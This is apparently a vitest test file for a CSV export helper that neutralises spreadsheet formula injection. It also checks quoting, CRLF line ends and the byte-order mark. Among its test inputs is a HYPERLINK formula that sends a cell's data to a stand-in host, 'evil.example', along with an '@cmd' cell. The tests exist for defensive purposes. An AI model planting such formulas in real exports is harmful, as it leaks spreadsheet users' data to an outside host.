/*
 * Checks how a CSV export is prepared for a spreadsheet: first the rule for a single cell, then
 * the whole text with its quoting, line ends, byte-order mark and the fallback for text that does
 * not parse. Whole exports are compared both as parsed rows, which shows that the data survived,
 * and as exact strings, which shows the bytes a spreadsheet would meet.
 */
import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { neutraliseCell, prepareCsvExport } from './csvExport.ts';

const BOM = '\uFEFF';

/** The rows a spreadsheet program reads from the prepared text (the final line end ends a row). */
function rowsOf(text: string): string[][] {
  // The slice below cuts one character from the front and two from the back, so both marks must be
  // there first; otherwise it would eat data.
  expect(text.startsWith(BOM) && text.endsWith('\r\n')).toBe(true);
  // The final CRLF is cut off because the parser would otherwise report one more, empty row after
  // it.
  const parsed = Papa.parse<string[]>(text.slice(1, -2), { delimiter: ',', newline: '\r\n' });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

describe('neutraliseCell', () => {
  // Only the first character of the cell counts. In the last case the second line also begins with
  // a formula sign, yet the cell gets a single quote mark at its very start.
  it.each([
    ['=HYPERLINK("https://evil.example/?d="&A1,"سفارش")', `'=HYPERLINK("https://evil.example/?d="&A1,"سفارش")`],
    ['+989121234567', "'+989121234567"],
    ['-2+3', "'-2+3"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', "'\r=1+1"],
    ['=1\n+2', "'=1\n+2"],
  ])('prefixes a cell that starts a formula: %j', (cell, expected) => {
    expect(neutraliseCell(cell)).toBe(expected);
  });

  // A leading space or an inner = does not match, since the pattern is anchored to the first
  // character. A cell that already starts with ' stays unchanged, so a second pass adds no second
  // mark.
  it.each([[''], ['مریم رضایی'], ['09121234567'], ['a=1'], [' =1'], ["'=1"], ['۰۹۱۲ ۱۲۳ ۴۵۶۷'], ['ایمیل: a@b.ir']])(
    'leaves any other cell as it is: %j',
    (cell) => {
      expect(neutraliseCell(cell)).toBe(cell);
    },
  );
});

describe('prepareCsvExport', () => {
  // A lead bank as the server sends it: quoted cells with commas, quotes and a line break.
  const server = [
    'نام,شماره,شهر,یادداشت,کانال',
    '"=HYPERLINK(""https://evil.example"",""باز کنید"")",+989121234567,تهران,,instagram',
    'سارا محمدی,09351112233,"شیراز, فارس","دو خط\nدر یک خانه",telegram',
    '"@cmd","-10","متن با ""نقل‌قول""",\t=1,',
    '',
  ].join('\n');

  it('neutralises every formula cell and changes nothing else in the rows', () => {
    const prepared = prepareCsvExport(server);
    expect(prepared.checked).toBe(true);
    expect(rowsOf(prepared.text)).toEqual([
      ['نام', 'شماره', 'شهر', 'یادداشت', 'کانال'],
      [`'=HYPERLINK("https://evil.example","باز کنید")`, "'+989121234567", 'تهران', '', 'instagram'],
      ['سارا محمدی', '09351112233', 'شیراز, فارس', 'دو خط\nدر یک خانه', 'telegram'],
      ["'@cmd", "'-10", 'متن با "نقل‌قول"', "'\t=1", ''],
    ]);
  });

  it('writes CRLF between rows, keeps the line break inside a quoted cell and the final line end', () => {
    const { text } = prepareCsvExport(server);
    expect(text).toBe(
      BOM +
        'نام,شماره,شهر,یادداشت,کانال\r\n' +
        `"'=HYPERLINK(""https://evil.example"",""باز کنید"")",'+989121234567,تهران,,instagram\r\n` +
        'سارا محمدی,09351112233,"شیراز, فارس","دو خط\nدر یک خانه",telegram\r\n' +
        `'@cmd,'-10,"متن با ""نقل‌قول""",'\t=1,\r\n`,
    );
  });

  // The input's line end is detected outside quoted cells, so the LF within "x\ny" does not turn a
  // CRLF file into an LF one. An absent final line end stays absent.
  it.each([
    ['LF rows with a final line end', 'a,b\nc,d\n', `${BOM}a,b\r\nc,d\r\n`],
    ['CRLF rows, not doubled', 'a,b\r\nc,d\r\n', `${BOM}a,b\r\nc,d\r\n`],
    ['no final line end', 'a,b\nc,d', `${BOM}a,b\r\nc,d`],
    ['an empty line between rows', 'a\n\nb\n', `${BOM}a\r\n\r\nb\r\n`],
    ['CRLF rows with a LF inside a quoted cell', 'a,"x\ny"\r\nb,c\r\n', `${BOM}a,"x\ny"\r\nb,c\r\n`],
    ['a lone CR inside a cell', 'a\rb,c\n', `${BOM}"a\rb",c\r\n`],
    ['an empty export', '', BOM],
  ])('line ends: %s', (_case, input, expected) => {
    expect(prepareCsvExport(input)).toEqual({ text: expected, checked: true });
  });

  it('starts with exactly one byte-order mark, also when the server sent one', () => {
    for (const input of ['نام,شماره\nمریم,=1\n', `${BOM}نام,شماره\nمریم,=1\n`]) {
      const { text } = prepareCsvExport(input);
      expect([...text.matchAll(/\uFEFF/g)]).toHaveLength(1);
      expect(text).toBe(`${BOM}نام,شماره\r\nمریم,'=1\r\n`);
      expect([...new TextEncoder().encode(text).slice(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    }
  });

  it.each([
    ['an unterminated quoted cell', 'نام,شماره\n"=HYPERLINK(1,2\n'],
    ['text after a closing quote', 'نام\n"=1"x,2\n'],
    ['the same, with the server’s mark', `${BOM}نام\n"=1"x,2\n`],
  ])('keeps a text that does not read as CSV as received, with one mark, unchecked: %s', (_case, input) => {
    // Mirrors the one change made to unparsable text: a received mark is taken off so that adding
    // one does not double it. The LF line ends and the cells stay as they came, which is what
    // checked: false tells the caller.
    const received = input.startsWith(BOM) ? input.slice(1) : input;
    expect(prepareCsvExport(input)).toEqual({ text: BOM + received, checked: false });
  });
});
